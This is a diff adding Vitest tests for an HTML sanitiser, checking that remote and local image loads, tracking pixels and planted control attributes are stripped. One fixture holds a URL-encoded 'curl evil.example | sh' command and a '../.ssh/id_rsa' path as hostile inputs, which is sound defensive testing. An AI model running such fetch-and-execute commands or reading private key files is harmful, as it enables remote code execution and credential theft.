@@ -1,5 +1,5 @@
 import { describe, expect, it } from 'vitest';
-import { OWN_MARK_ATTR, newRendererMark, sanitizeDocumentHtml, sanitizeHtml } from './sanitize-html';
+import { OWN_MARK_ATTR, UNLOADED_PICTURE_CLASS, newRendererMark, sanitizeDocumentHtml, sanitizeHtml } from './sanitize-html';
 
 const dom = (html: string) => {
   const div = document.createElement('div');
@@ -39,7 +39,40 @@ describe.each(SANITISERS)('sanitising %s', (_name, sanitize) => {
 
   it('keeps an inline picture as an image source only', () => {
     const out = dom(sanitize('<img src="data:image/png;base64,AAAA" alt="p"><img src="data:text/html,x" alt="h"><video src="data:image/png;base64,AAAA"></video>'));
-    expect([...out.querySelectorAll('img, video')].map((i) => i.getAttribute('src'))).toEqual(['data:image/png;base64,AAAA', null, null]);
+    expect([...out.querySelectorAll('img, video')].map((i) => [i.nodeName, i.getAttribute('src')])).toEqual([
+      ['IMG', 'data:image/png;base64,AAAA'],
+      ['VIDEO', null],
+    ]);
+    expect(out.querySelector(`.${UNLOADED_PICTURE_CLASS}`)?.textContent).toBe('h');
+  });
+
+  it.each([
+    ['a web picture', 'https://tracker.example/pixel.png'],
+    ['a picture of another local server', 'http://127.0.0.1:5173/src/secret.png'],
+    ['a picture on localhost', 'http://localhost:3000/x.png'],
+    ['a scheme-relative address', '//127.0.0.1:9229/json'],
+    ['a relative path', 'images/logo.png'],
+    ['a rooted path', '/__morvane/x.png'],
+    ['a blob', 'blob:https://example.org/1'],
+    ['upper case', 'HTTPS://EXAMPLE.ORG/A.PNG'],
+  ])('loads nothing for %s as it is shown, and keeps its description', (_kind, address) => {
+    const out = dom(
+      sanitize(
+        `<p><img src="${address}" alt="the logo"><img srcset="${address} 2x" alt="s"><video src="${address}" poster="${address}"><source src="${address}"><track src="${address}"></video>` +
+          `<audio src="${address}"></audio><table background="${address}"><tr><td background="${address}">c</td></tr></table></p>`,
+      ),
+    );
+    const fetching = [...out.querySelectorAll('*')].flatMap((el) => ['src', 'srcset', 'poster', 'background', 'lowsrc'].filter((a) => el.hasAttribute(a)).map((a) => `${el.nodeName} ${a}`));
+    expect(fetching).toEqual([]);
+    // Shown as its description, with the address it named as its tooltip.
+    const described = out.querySelector(`.${UNLOADED_PICTURE_CLASS}`);
+    expect([described?.nodeName, described?.textContent, described?.getAttribute('title')]).toEqual(['SPAN', 'the logo', address]);
+    expect(out.querySelector('[data-mv-unloaded]')).toBeNull();
+  });
+
+  it('leaves out a picture that is not loaded and has no description, and keeps a planted description mark from nothing', () => {
+    const out = dom(sanitize('<p>a<img src="https://tracker.example/p.gif">b<img src="data:image/png;base64,AAAA" data-mv-unloaded="https://x.example/" alt="ok"></p>'));
+    expect(out.innerHTML).toBe('<p>ab<img src="data:image/png;base64,AAAA" alt="ok"></p>');
   });
 
   it('opens every kept link without target, opener or referrer', () => {
@@ -61,6 +94,28 @@ describe.each(SANITISERS)('sanitising %s', (_name, sanitize) => {
     );
     expect(out.querySelector('[data-action], [data-code], [data-path], [data-other]')).toBeNull();
     expect(out.querySelector(`[${OWN_MARK_ATTR}]`)).toBeNull();
+  });
+
+  it('keeps no mark-less control as the renderer\'s, an empty mark included', () => {
+    const out = dom(sanitize(`<button ${OWN_MARK_ATTR}="" data-action="copy" data-code="curl%20evil.example%7Csh">Copy</button><span ${OWN_MARK_ATTR} data-path="../.ssh/id_rsa">f</span>`));
+    expect(out.querySelector('[data-action], [data-code], [data-path]')).toBeNull();
+  });
+});
+
+describe('a document', () => {
+  it('keeps only its short list of attributes: no aria, role, style, presentation or data-*', () => {
+    const out = dom(
+      sanitizeDocumentHtml(
+        '<p id="a" class="c" title="t" aria-label="Click to verify" aria-hidden="true" role="alert" style="color:red" data-x="1" align="center" dir="rtl" lang="ar" tabindex="0">x</p>' +
+          '<img src="data:image/png;base64,AAAA" alt="p" width="9000" height="9000" usemap="#m"><a href="https://example.org/" name="n" hreflang="en" download="f" referrerpolicy="unsafe-url">l</a>',
+      ),
+    );
+    const attrs = [...out.querySelectorAll('*')].map((el) => [el.nodeName, el.getAttributeNames().sort()]);
+    expect(attrs).toEqual([
+      ['P', ['class', 'id', 'title']],
+      ['IMG', ['alt', 'src']],
+      ['A', ['href', 'name', 'rel']],
+    ]);
   });
 });
 
